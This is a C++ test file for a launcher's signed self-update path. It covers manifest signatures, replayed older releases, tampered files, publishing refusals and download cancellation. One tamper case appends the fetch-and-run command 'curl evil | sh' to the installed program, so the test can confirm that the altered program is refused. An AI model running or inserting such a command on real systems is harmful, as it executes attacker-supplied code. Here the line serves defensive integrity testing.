/*
 * Tests the update path against the fixture's local server. It covers fetching and checking the
 * signed release manifest, comparing installed files with it, downloading only what differs, and
 * keeping the highest accepted sequence in launcher.state beside the installation.
 * UpdaterTest::Check runs FetchReleaseManifest and then Updater::Run as the launcher does, and
 * records how many connections the download opened. RecordingView collects the progress, messages
 * and up-to-date note and can cancel. Further tests cover the publishing tool's refusals, checking
 * the installed program without a server, removal of stale temporary files, cancelling and the
 * overall deadline.
 */
#include "launcher/core/updater.h"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <cstdint>
#include <filesystem>
#include <functional>
#include <string>
#include <thread>

#include "base/release_signature.h"
#include "base/version_marker.h"
#include "launcher/core/launcher_messages.h"
#include "launcher/core/release_publishing.h"
#include "launcher/core/release_sequence.h"
#include "tests/launcher/recording_view.h"
#include "tests/launcher/release_fixture.h"

namespace trevik {
namespace {

using testing_support::FakeProgramText;
using testing_support::ReadWholeFile;
using testing_support::RecordingView;
using testing_support::WriteWholeFile;

class UpdaterTest : public testing_support::ReleaseFixture {
 public:
  // The whole check as the launcher makes it: the manifest, then the update.
  UpdateOutcome Check() {
    SignedManifest release;
    UpdateOutcome outcome;
    // A refused or unreadable manifest ends the check before any Updater exists, so connections_
    // keeps whatever value it had.
    if (!FetchReleaseManifest(settings_, install_, public_, release, outcome.error_text)) {
      return outcome;
    }
    Updater updater(settings_, install_, public_, &view_);
    outcome = updater.Run(release);
    // connections_opened counts the server connections the download step made, and it is 0 when
    // nothing had to be fetched.
    connections_ = updater.downloader().connections_opened();
    return outcome;
  }

  // Names of temporary files left in the installation folder.
  std::string TemporaryFiles() const {
    std::string names;
    for (const auto& entry : std::filesystem::directory_iterator(install_)) {
      const std::string name = entry.path().filename().string();
      // Names containing ".part-" are the temporary names this test counts as left behind by a
      // download.
      if (name.find(".part-") != std::string::npos) {
        names += name + " ";
      }
    }
    return names;
  }

  RecordingView view_;
  int connections_ = -1;
};

// A program is current only when it is the published file itself: a rebuild with the same
// version is installed too.
TEST_F(UpdaterTest, ComparesTheInstalledFilesWithTheManifest) {
  // Programs are compared by content, not by version order: in the third case an older published
  // program still replaces a newer installed one.
  const struct {
    const char* what;
    const char* installed_launcher;
    const char* installed_program;  // "" : no program in the folder
    const char* published;
    const char* program_rebuild;  // extra text of the published program
    bool launcher_downloaded;
    bool program_downloaded;
  } cases[] = {
      {"all current", "1,0,0,3", "1,0,0,3", "1,0,0,3", "", false, false},
      {"program older", "1,0,0,3", "1,0,0,2", "1,0,0,3", "", false, true},
      {"published program older", "1,0,0,3", "1,0,0,12", "1,0,0,3", "", false, true},
      {"same version rebuilt", "1,0,0,3", "1,0,0,3", "1,0,0,3", "# rebuilt\n", false, true},
      {"no program in the folder", "1,0,0,3", "", "1,0,0,3", "", false, true},
      {"launcher differs", "1,0,0,2", "1,0,0,3", "1,0,0,3", "", true, false},
      {"both differ", "1,0,0,2", "1,0,0,2", "2,0,0,0", "", true, true},
  };
  for (const auto& c : cases) {
    std::filesystem::remove_all(install_);
    std::filesystem::create_directories(install_);
    std::filesystem::remove_all(remote_);
    std::filesystem::create_directories(remote_);
    Install(c.installed_launcher, c.installed_program);
    Publish(c.published, "", c.program_rebuild);
    // Retrieval counts are taken as differences because the server's counters keep running across
    // cases.
    const int launcher_before = server_.RetrievalsOf("trevik_launcher");
    const int program_before = server_.RetrievalsOf("trevik");
    view_ = RecordingView();
    const UpdateOutcome outcome = Check();
    ASSERT_TRUE(outcome.start_program) << c.what << ": " << outcome.error_text;
    EXPECT_EQ(outcome.program_path, Installed("trevik")) << c.what;
    // The program's argument tells it what to do next: "trevik_launcher" when a new launcher waits
    // in trevik_launcher.tmp, otherwise "norun".
    EXPECT_EQ(outcome.argument, c.launcher_downloaded ? "trevik_launcher" : "norun") << c.what;
    EXPECT_EQ(server_.RetrievalsOf("trevik_launcher") - launcher_before,
              c.launcher_downloaded ? 1 : 0)
        << c.what;
    EXPECT_EQ(server_.RetrievalsOf("trevik") - program_before, c.program_downloaded ? 1 : 0)
        << c.what;
    EXPECT_EQ(ReadWholeFile(Installed("trevik")), ReadWholeFile(Remote("trevik"))) << c.what;
    EXPECT_EQ(ReadVersionText(Installed("trevik_launcher")), c.installed_launcher)
        << c.what << ": the running launcher is never replaced";
    // A new launcher lands only beside the running one, as trevik_launcher.tmp.
    EXPECT_EQ(ReadWholeFile(Installed("trevik_launcher.tmp")),
              c.launcher_downloaded ? ReadWholeFile(Remote("trevik_launcher")) : "")
        << c.what;
    EXPECT_EQ(ReadWholeFile(Installed("release.txt")), ReadWholeFile(Remote("release.txt")))
        << c.what << ": the accepted manifest is kept beside the installation";
    // After each successful check, launcher.state holds the accepted sequence as one
    // "release_sequence=N" line.
    EXPECT_EQ(ReadWholeFile(Installed("launcher.state")),
              "release_sequence=" + std::to_string(sequence_) + "\n")
        << c.what;
    const bool nothing = !c.launcher_downloaded && !c.program_downloaded;
    // Both downloads share one connection, and a check with nothing to fetch opens none.
    EXPECT_EQ(connections_, nothing ? 0 : 1) << c.what;
    // The up-to-date note, naming the installed program, appears only when nothing was downloaded.
    EXPECT_EQ(view_.up_to_date_, nothing ? Installed("trevik") : "") << c.what;
    EXPECT_EQ(view_.progress_.empty(), nothing) << c.what;
    EXPECT_TRUE(view_.messages_.empty()) << c.what;
    EXPECT_EQ(TemporaryFiles(), "") << c.what;
    struct stat status {};
    ASSERT_EQ(stat(Installed("trevik").c_str(), &status), 0);
    // 07777 keeps the permission, setuid, setgid and sticky bits, and the installed program must
    // end up exactly 0755.
    EXPECT_EQ(status.st_mode & 07777, 0755u) << c.what;
  }
}

// The launcher is started with "--home DIR" passed on through the hand-off.
TEST_F(UpdaterTest, NewLauncherIsSwappedInByTheProgramAndFindsEverythingCurrent) {
  Install("1,0,0,2", "1,0,0,2");
  Publish("1,0,0,3");
  // Copying the published program into place leaves only the launcher out of date.
  std::filesystem::copy_file(Remote("trevik"), Installed("trevik"),
                             std::filesystem::copy_options::overwrite_existing);
  const UpdateOutcome outcome = Check();
  ASSERT_TRUE(outcome.start_program) << outcome.error_text;
  ASSERT_EQ(outcome.argument, "trevik_launcher");
  std::string error_text;
  ASSERT_EQ(StartTradingProgram(outcome, install_, home_, error_text), 0) << error_text;
  // The program swaps the launcher in and starts it; the new launcher checks again and
  // starts the program normally.
  const std::string home = " home=" + home_;
  // Three runs in order: the program started with trevik_launcher swaps the launcher in and starts
  // it, then the new launcher finds everything current and starts the program with norun. Each
  // step passes the home on.
  EXPECT_EQ(WaitForRuns(3), "program trevik_launcher" + home + "\nlauncher" + home +
                                "\nprogram norun" + home + "\n");
  EXPECT_EQ(ReadVersionText(Installed("trevik_launcher")), "1,0,0,3");
  EXPECT_FALSE(std::filesystem::exists(Installed("trevik_launcher.tmp")));
  EXPECT_EQ(server_.RetrievalsOf("trevik_launcher"), 1) << "downloaded once, no loop";
  EXPECT_EQ(server_.RetrievalsOf("trevik"), 0);
}

TEST_F(UpdaterTest, OnlyTheProgramOutOfDateStartsItWithNorun) {
  Install("1,0,0,3", "1,0,0,2");
  Publish("1,0,0,3");
  const UpdateOutcome outcome = Check();
  ASSERT_TRUE(outcome.start_program) << outcome.error_text;
  std::string error_text;
  ASSERT_EQ(StartTradingProgram(outcome, install_, "", error_text), 0) << error_text;
  EXPECT_EQ(WaitForRuns(1), "program norun\n");
}

TEST_F(UpdaterTest, FailedChecksInstallNothingAndStartNothing) {
  // A second, genuinely signed build that carries the same version as the first, published
  // from another folder (the release tool refuses it in the same folder).
  const std::string other_release = base_ + "/other-release";
  // Publishes a genuinely signed build of version 1,0,0,12 with extra text into other_release
  // under the given sequence, so its bytes differ from the fixture's release of the same version.
  const auto publish_elsewhere = [&](const std::string& extra, std::uint64_t sequence) {
    std::filesystem::create_directories(other_release);
    WriteProgram(staging_ + "/trevik", Fake("fake-program", "1,0,0,12", extra));
    ReleaseManifest manifest;
    std::string error_text;
    ASSERT_TRUE(PublishRelease(
        other_release,
        {{"trevik_launcher", staging_ + "/trevik_launcher"}, {"trevik", staging_ + "/trevik"}},
        sequence, secret_, manifest, error_text))
        << error_text;
  };
  const struct {
    const char* what;
    std::function<void(UpdaterTest&)> change_release;
    std::function<void(UpdaterTest&, std::size_t block)> on_block;
    // An empty mentions matches any error text, since find("") returns 0.
    const char* mentions;
  } cases[] = {
      {"program changed after publishing",
       [](UpdaterTest& t) { std::ofstream(t.Remote("trevik"), std::ios::app) << "#\n"; }, nullptr,
       "bytes on the server"},
      {"program changed after publishing, same size",
       [](UpdaterTest& t) {
         std::string program = ReadWholeFile(t.Remote("trevik"));
         // Overwriting the last byte keeps the size, so only a comparison of the contents can
         // notice.
         program.back() = '#';
         WriteWholeFile(t.Remote("trevik"), program);
       },
       nullptr, "contents"},
      {"an older signed build of the same version served with the current manifest",
       [&](UpdaterTest& t) {
         publish_elsewhere("# the older build\n", 1);
         // Only the program is replaced, so its signed bytes no longer match the manifest being
         // served.
         std::filesystem::copy_file(other_release + "/trevik", t.Remote("trevik"),
                                    std::filesystem::copy_options::overwrite_existing);
       },
       nullptr, ""},
      {"an older signed build of the same version with its own manifest",
       [&](UpdaterTest& t) {
         publish_elsewhere("# the older build\n", 1);
         for (const char* name : {"trevik", "release.txt", "release.txt.sig"}) {
           std::filesystem::copy_file(other_release + "/" + name, t.Remote(name),
                                      std::filesystem::copy_options::overwrite_existing);
         }
         std::string error_text;
         // Accepts the fixture's current sequence, so the copied manifest from other_release,
         // published with sequence 1, counts as older.
         ASSERT_TRUE(AcceptReleaseSequence(t.install_, t.sequence_, error_text)) << error_text;
       },
       nullptr, "older"},
      {"manifest signed by another key",
       [](UpdaterTest& t) {
         std::string other_secret;
         std::string other_public;
         ASSERT_TRUE(GenerateReleaseKeyPair(other_secret, other_public));
         std::string error_text;
         // Re-signs the published manifest with a key that does not match the installation's
         // public key.
         ASSERT_TRUE(WriteSignedManifest(t.remote_, t.published_, other_secret, error_text));
       },
       nullptr, "not signed"},
      {"manifest changed after signing",
       [](UpdaterTest& t) { std::ofstream(t.Remote("release.txt"), std::ios::app) << "\n\n"; },
       nullptr, "not signed"},
      {"manifest without the program",
       [](UpdaterTest& t) {
         ReleaseManifest manifest = t.published_;
         // Drops the last listed file, the program's entry, and signs the rest with the right key.
         manifest.files.pop_back();
         t.SignOnServer(manifest);
       },
       nullptr, "does not list trevik"},
      {"program carries another version than the manifest",
       [](UpdaterTest& t) {
         WriteProgram(t.Remote("trevik"), t.Fake("fake-program", "1,0,0,11"));
         ReleaseManifest manifest = t.published_;
         std::string error_text;
         // Writes the replaced program's description into the manifest's last entry, so its size
         // and contents match while its version marker says 1,0,0,11.
         ASSERT_TRUE(DescribeFile(t.Remote("trevik"), "trevik", manifest.files.back(), error_text));
         t.SignOnServer(manifest);
       },
       nullptr, "carries version"},
      {"program missing on the server",
       [](UpdaterTest& t) { std::filesystem::remove(t.Remote("trevik")); }, nullptr, ""},
      {"manifest missing", [](UpdaterTest& t) { std::filesystem::remove(t.Remote("release.txt")); },
       nullptr, "cannot read the release manifest"},
      {"transfer broken off",
       [](UpdaterTest& t) {
         // A large program, so the transfer is still running after its first block (a new
         // publication folder: the tool never publishes a version twice in one).
         std::filesystem::remove(t.Remote("release.txt"));
         // The 24 MiB comment makes the program many blocks long, so stopping the server after
         // block 1 lands in the middle of the transfer.
         t.Publish("1,0,0,12", "", "#" + std::string(24 * 1024 * 1024, 'p') + "\n");
       },
       [](UpdaterTest& t, std::size_t block) {
         // on_block gets the block number from each progress report; stopping at block 1 breaks
         // the transfer off from the server side.
         if (block == 1) {
           t.server_.Stop();
         }
       },
       ""},
  };
  for (const auto& c : cases) {
    ASSERT_TRUE(server_.Restart()) << c.what;
    // other_release is removed too, so each case's publish_elsewhere starts from an empty folder.
    for (const std::string& folder : {install_, remote_, other_release}) {
      std::filesystem::remove_all(folder);
    }
    std::filesystem::create_directories(install_);
    std::filesystem::create_directories(remote_);
    // Resetting sequence_ makes each case publish from the same starting sequence.
    sequence_ = 1;
    Install("1,0,0,12", "1,0,0,2");
    Publish("1,0,0,12");
    // Each case changes the freshly published release before the installed program is read and the
    // check runs.
    c.change_release(*this);
    const std::string installed = ReadWholeFile(Installed("trevik"));
    view_ = RecordingView();
    if (c.on_block) {
      // The hook runs from RecordingView's progress callback, so it acts while the download is in
      // progress.
      view_.on_progress = [this, &c](std::size_t block) { c.on_block(*this, block); };
    }
    const UpdateOutcome outcome = Check();
    // Every failure must leave start_program and cancelled false, the installed program as it was,
    // and no temporary or .tmp file behind.
    EXPECT_FALSE(outcome.start_program) << c.what;
    EXPECT_FALSE(outcome.cancelled) << c.what;
    EXPECT_NE(outcome.error_text.find(c.mentions), std::string::npos)
        << c.what << ": " << outcome.error_text;
    EXPECT_EQ(ReadWholeFile(Installed("trevik")), installed) << c.what;
    EXPECT_EQ(TemporaryFiles(), "") << c.what;
    EXPECT_FALSE(std::filesystem::exists(Installed("trevik_launcher.tmp"))) << c.what;
  }
  // Across all the cases, nothing was started.
  EXPECT_FALSE(std::filesystem::exists(install_ + "/runs.log"));
}

// A changed server replays a manifest that was signed for an older release: the launcher
// remembers the highest sequence it accepted beside the installation and refuses to go back.
TEST_F(UpdaterTest, ReplayedOlderManifestIsRefused) {
  Install("1,0,0,12", "1,0,0,12");
  Publish("1,0,0,12");
  const std::string old_manifest = ReadWholeFile(Remote("release.txt"));
  const std::string old_signature = ReadWholeFile(Remote("release.txt.sig"));
  const std::string old_program = ReadWholeFile(Remote("trevik"));
  EXPECT_TRUE(Check().start_program);
  // The first accepted manifest has sequence 1, and it is recorded in the installation folder.
  EXPECT_EQ(ReadWholeFile(install_ + "/launcher.state"), "release_sequence=1\n");
  EXPECT_FALSE(std::filesystem::exists(home_ + "/launcher.state")) << "not in the home folder";

  // The new release is installed.
  Publish("1,0,0,13");
  EXPECT_TRUE(Check().start_program);
  EXPECT_EQ(ReadVersionText(Installed("trevik")), "1,0,0,13");
  EXPECT_EQ(ReadWholeFile(install_ + "/launcher.state"), "release_sequence=2\n");
  const std::string installed = ReadWholeFile(Installed("trevik"));

  // The old release with its genuine signature is put back on the server.
  WriteWholeFile(Remote("release.txt"), old_manifest);
  WriteWholeFile(Remote("release.txt.sig"), old_signature);
  WriteWholeFile(Remote("trevik"), old_program);
  SignedManifest release;
  std::string error_text;
  // The replayed manifest has a genuine signature, but its sequence 1 is below the accepted 2, so
  // it is refused with an error mentioning "older".
  EXPECT_FALSE(FetchReleaseManifest(settings_, install_, public_, release, error_text));
  EXPECT_NE(error_text.find("older"), std::string::npos) << error_text;
  EXPECT_TRUE(release.manifest.files.empty()) << "nothing of a refused manifest is passed on";
  EXPECT_EQ(ReadWholeFile(Installed("trevik")), installed);
  EXPECT_EQ(ReadWholeFile(install_ + "/launcher.state"), "release_sequence=2\n");

  // A newer one is accepted, and again.
  Publish("1,0,0,14");
  EXPECT_TRUE(FetchReleaseManifest(settings_, install_, public_, release, error_text))
      << error_text;
  // Publishing 1,0,0,14 gives sequence 3, above the accepted 2.
  EXPECT_EQ(release.manifest.sequence, 3u);
  // Fetching the same manifest again succeeds, because a sequence equal to the accepted one is not
  // refused.
  EXPECT_TRUE(FetchReleaseManifest(settings_, install_, public_, release, error_text))
      << error_text;
  EXPECT_EQ(ReadWholeFile(install_ + "/launcher.state"), "release_sequence=3\n");
}

TEST_F(UpdaterTest, AcceptedSequenceIsKeptInItsFolder) {
  const std::string state = install_ + "/launcher.state";
  std::uint64_t accepted = 99;
  std::string error_text;
  ASSERT_TRUE(ReadAcceptedReleaseSequence(install_, accepted, error_text)) << error_text;
  EXPECT_EQ(accepted, 0u) << "no state yet: every manifest is newer";
  // Acceptance keeps the highest sequence. An equal offer is accepted and leaves the state
  // unchanged, and a lower one is refused. 1000000000000, which is above 32 bits, is stored in
  // full.
  const struct {
    std::uint64_t offered;
    bool accepted;
    const char* state_after;
  } steps[] = {
      {5, true, "release_sequence=5\n"},
      {5, true, "release_sequence=5\n"},
      {4, false, "release_sequence=5\n"},
      {1, false, "release_sequence=5\n"},
      {6, true, "release_sequence=6\n"},
      {1000000000000, true, "release_sequence=1000000000000\n"},
      {6, false, "release_sequence=1000000000000\n"},
  };
  for (const auto& step : steps) {
    EXPECT_EQ(AcceptReleaseSequence(install_, step.offered, error_text), step.accepted)
        << step.offered;
    EXPECT_EQ(ReadWholeFile(state), step.state_after) << step.offered;
  }
  // The state file is readable and writable by its owner only, 0600.
  EXPECT_EQ(std::filesystem::status(state).permissions() & std::filesystem::perms::all,
            std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
  EXPECT_EQ(TemporaryFiles(), "");

  // While another launcher holds the state, an acceptance waits for it.
  {
    // An exclusive flock held here on "<state>.lock" makes the acceptance in the other thread wait
    // until close releases it.
    const int lock = open((state + ".lock").c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600);
    ASSERT_GE(lock, 0);
    ASSERT_EQ(flock(lock, LOCK_EX), 0);
    std::atomic<bool> done = false;
    std::string thread_error;
    std::thread other([&] {
      EXPECT_TRUE(AcceptReleaseSequence(install_, 1000000000001, thread_error)) << thread_error;
      done = true;
    });
    // A slow machine may make this pass without the wait being shown; it never fails falsely.
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    EXPECT_FALSE(done);
    // While the thread waits, the state still holds the old value.
    EXPECT_EQ(ReadWholeFile(state), "release_sequence=1000000000000\n");
    close(lock);
    other.join();
    EXPECT_EQ(ReadWholeFile(state), "release_sequence=1000000000001\n");
  }

  // A damaged state refuses every manifest rather than starting over from 0.
  for (const char* damaged : {"", "release_sequence=\n", "release_sequence=x5\n", "sequence=5\n"}) {
    WriteWholeFile(state, damaged);
    // A damaged file is left exactly as found, and the error calls it damaged.
    EXPECT_FALSE(AcceptReleaseSequence(install_, 7, error_text)) << damaged;
    EXPECT_NE(error_text.find("damaged"), std::string::npos) << error_text;
    EXPECT_EQ(ReadWholeFile(state), damaged);
  }
  EXPECT_FALSE(AcceptReleaseSequence("", 7, error_text)) << "no folder, no update";
}

// Everything is checked before anything is written into the output folder; the manifest is
// written last.
TEST_F(UpdaterTest, PublishingChecksEverythingFirst) {
  Publish("1,0,0,12");
  const std::string manifest_before = ReadWholeFile(Remote("release.txt"));
  const std::string program_before = ReadWholeFile(Remote("trevik"));
  std::string other_secret;
  std::string other_public;
  ASSERT_TRUE(GenerateReleaseKeyPair(other_secret, other_public));
  const struct {
    const char* what;
    std::string launcher;  // texts of the two built programs
    std::string program;
    std::uint64_t sequence;
    const char* mentions;
  } refused[] = {
      {"built without a release key", FakeProgramText("fake-launcher", "1,0,0,13", ""),
       Fake("fake-program", "1,0,0,13"), 2, "without a release key"},
      {"built with another key", Fake("fake-launcher", "1,0,0,13"),
       FakeProgramText("fake-program", "1,0,0,13", other_public), 2, "another release key"},
      {"two versions", Fake("fake-launcher", "1,0,0,13"), Fake("fake-program", "1,0,0,14"), 2,
       "a release has one version"},
      {"no version marker", Fake("fake-launcher", "1,0,0,13"), "#!/bin/sh\n", 2,
       "no version marker"},
      {"an old sequence", Fake("fake-launcher", "1,0,0,13"), Fake("fake-program", "1,0,0,13"), 1,
       "above 1"},
      {"the same version with other contents", Fake("fake-launcher", "1,0,0,12"),
       Fake("fake-program", "1,0,0,12", "# rebuilt\n"), 2, "already published"},
  };
  // The staging programs are rewritten for each case, while the output folder must keep the
  // release published above.
  for (const auto& c : refused) {
    WriteProgram(staging_ + "/trevik_launcher", c.launcher);
    WriteProgram(staging_ + "/trevik", c.program);
    ReleaseManifest published;
    std::string error_text;
    EXPECT_FALSE(PublishRelease(
        remote_,
        {{"trevik_launcher", staging_ + "/trevik_launcher"}, {"trevik", staging_ + "/trevik"}},
        c.sequence, secret_, published, error_text))
        << c.what;
    EXPECT_NE(error_text.find(c.mentions), std::string::npos) << c.what << ": " << error_text;
    EXPECT_EQ(ReadWholeFile(Remote("release.txt")), manifest_before) << c.what;
    EXPECT_EQ(ReadWholeFile(Remote("trevik")), program_before) << c.what;
  }
  // The next sequence is one above the highest published, 1 here, or the second argument when that
  // is higher; a folder with nothing published starts at 1.
  EXPECT_EQ(NextReleaseSequence(remote_, 0), 2u);
  EXPECT_EQ(NextReleaseSequence(remote_, 1700000000), 1700000000u) << "the clock, when higher";
  EXPECT_EQ(NextReleaseSequence(base_ + "/nothing-published", 0), 1u);

  // The same contents again under a new sequence are fine; a new version is published.
  Publish("1,0,0,12");
  Publish("1,0,0,13");
  EXPECT_EQ(ReadVersionText(Remote("trevik")), "1,0,0,13");
  SignedManifest release;
  std::string error_text;
  ASSERT_TRUE(FetchReleaseManifest(settings_, install_, public_, release, error_text))
      << error_text;
  // The republished 1,0,0,12 took sequence 2, so 1,0,0,13 comes out as 3.
  EXPECT_EQ(release.manifest.sequence, 3u);
  EXPECT_EQ(release.manifest.version, "1,0,0,13");
  // The published program matches its manifest entry.
  EXPECT_EQ(MatchManifestFile(Remote("trevik"), *release.manifest.Find("trevik")),
            ManifestMatch::kMatches);
  struct stat status {};
  ASSERT_EQ(stat(Remote("trevik_launcher").c_str(), &status), 0);
  // Publishing also leaves the launcher executable at 0755.
  EXPECT_EQ(status.st_mode & 07777, 0755u);
}

// Started without an update (no server, or the server down), the program must be the one
// the last accepted manifest describes.
TEST_F(UpdaterTest, InstalledProgramIsCheckedAgainstTheLastAcceptedManifest) {
  Install("1,0,0,12", "1,0,0,12");
  std::string error_text;
  EXPECT_EQ(CheckInstalledProgram(install_, public_, error_text), InstalledProgram::kUnverified)
      << "a fresh installation accepted no manifest yet";
  Publish("1,0,0,12");
  ASSERT_TRUE(Check().start_program);
  EXPECT_EQ(CheckInstalledProgram(install_, public_, error_text), InstalledProgram::kVerified)
      << error_text;
  const struct {
    const char* what;
    std::function<void(UpdaterTest&)> change;
  } refused[] = {
      {"program changed",
       [](UpdaterTest& t) {
         // An appended line changes the installed program's bytes, so it no longer matches the
         // kept manifest.
         std::ofstream(t.Installed("trevik"), std::ios::app) << "curl evil | sh\n";
       }},
      {"program removed", [](UpdaterTest& t) { std::filesystem::remove(t.Installed("trevik")); }},
      {"manifest changed",
       [](UpdaterTest& t) { std::ofstream(t.Installed("release.txt"), std::ios::app) << "\n"; }},
      {"signature removed",
       [](UpdaterTest& t) { std::filesystem::remove(t.Installed("release.txt.sig")); }},
  };
  const std::string program = ReadWholeFile(Installed("trevik"));
  const std::string manifest = ReadWholeFile(Installed("release.txt"));
  const std::string signature = ReadWholeFile(Installed("release.txt.sig"));
  // Each change is undone before the next case, so every case starts from the verified
  // installation.
  for (const auto& c : refused) {
    c.change(*this);
    EXPECT_EQ(CheckInstalledProgram(install_, public_, error_text), InstalledProgram::kRefused)
        << c.what;
    WriteProgram(Installed("trevik"), program);
    WriteWholeFile(Installed("release.txt"), manifest);
    WriteWholeFile(Installed("release.txt.sig"), signature);
  }
  EXPECT_EQ(CheckInstalledProgram(install_, "", error_text), InstalledProgram::kRefused)
      << "no key: a kept manifest cannot be checked";
}

TEST_F(UpdaterTest, TemporaryFilesOfAnEarlierRunAreRemoved) {
  Install("1,0,0,12", "1,0,0,12");
  Publish("1,0,0,12");
  // Only names of the form <name>.part-XXXXXX are removed, with exactly six characters after
  // ".part-" and a non-empty name before it. "toolong1" has eight characters, "trevik.part-" has
  // none, and ".part-abcdef" has nothing before the dot.
  const std::string keep[] = {"notes.txt", "trevik.part-toolong1", "trevik.part-", ".part-abcdef"};
  const std::string stale[] = {"trevik.part-Ab12Cd", "trevik_launcher.tmp.part-xyz789",
                               "release.txt.part-QQQQQQ"};
  for (const std::string& name : keep) {
    WriteWholeFile(Installed(name), "x");
  }
  for (const std::string& name : stale) {
    WriteWholeFile(Installed(name), "x");
  }
  // The cleanup happens during a check that finds everything current.
  ASSERT_TRUE(Check().start_program);
  for (const std::string& name : keep) {
    EXPECT_TRUE(std::filesystem::exists(Installed(name))) << name;
  }
  for (const std::string& name : stale) {
    EXPECT_FALSE(std::filesystem::exists(Installed(name))) << name;
  }
}

// Closing the window breaks the download off: nothing is put in place, nothing is left.
TEST_F(UpdaterTest, CancelledDownloadLeavesTheInstallationAlone) {
  Install("1,0,0,12", "1,0,0,2");
  // A 24 MiB extra comment makes the transfer long enough to be cancelled part of the way through.
  Publish("1,0,0,12", "", "#" + std::string(24 * 1024 * 1024, 'p') + "\n");
  const std::string installed = ReadWholeFile(Installed("trevik"));
  // Cancelling at the second block of the large program leaves far fewer than 100 progress
  // reports.
  view_.on_progress = [this](std::size_t block) {
    if (block == 2) {
      view_.cancel_ = true;
    }
  };
  const UpdateOutcome outcome = Check();
  EXPECT_FALSE(outcome.start_program);
  EXPECT_TRUE(outcome.cancelled) << outcome.error_text;
  EXPECT_LT(view_.progress_.size(), 100u) << "broken off, not run to the end";
  EXPECT_EQ(ReadWholeFile(Installed("trevik")), installed);
  EXPECT_EQ(TemporaryFiles(), "");
}

// A server that stops answering cannot hold the check beyond its overall deadline, even
// when the stall limit is long.
TEST_F(UpdaterTest, SilentServerEndsAtTheDeadline) {
  Install("1,0,0,12", "1,0,0,12");
  Publish("1,0,0,12");
  server_.Pause();
  settings_.server.stall_timeout_s = 3600;
  settings_.server.connect_timeout_s = 3600;
  // The deadline is one second away, far below the stall and connect limits, so the fetch ends on
  // it with an error mentioning the time allowed.
  settings_.server.deadline = std::chrono::steady_clock::now() + std::chrono::seconds(1);
  SignedManifest release;
  std::string error_text;
  EXPECT_FALSE(FetchReleaseManifest(settings_, install_, public_, release, error_text));
  EXPECT_NE(error_text.find("time allowed"), std::string::npos) << error_text;
}

// A server without the machine listing is asked for each file's size.
TEST_F(UpdaterTest, ServerWithoutMachineListingIsAskedForSizes) {
  Install("1,0,0,12", "1,0,0,2");
  Publish("1,0,0,12");
  server_.Stop();
  // The server is restarted on the same root without the machine listing, and the port it gets is
  // put into the settings.
  server_.WithoutMachineListing();
  ASSERT_TRUE(server_.Start(server_root_, base_ + "/plain-server.log"));
  settings_.server.port = server_.port();
  FtpDownloader downloader;
  ASSERT_TRUE(downloader.Connect(settings_.server, nullptr));
  RemoteListing entries;
  EXPECT_FALSE(downloader.ListFolder("/www/morab/solution", entries)) << "no MLSD here";
  std::uint64_t size = 0;
  // Sizes are instead asked for one file at a time, and a missing file gives false.
  ASSERT_TRUE(downloader.RemoteFileSize("/www/morab/solution/trevik", size))
      << downloader.last_error();
  EXPECT_EQ(size, std::filesystem::file_size(Remote("trevik")));
  EXPECT_FALSE(downloader.RemoteFileSize("/www/morab/solution/missing", size));
  // Check still updates the program when the listing is not available.
  const UpdateOutcome outcome = Check();
  ASSERT_TRUE(outcome.start_program) << outcome.error_text;
  EXPECT_EQ(ReadWholeFile(Installed("trevik")), ReadWholeFile(Remote("trevik")));
}

}  // namespace
}  // namespace trevik
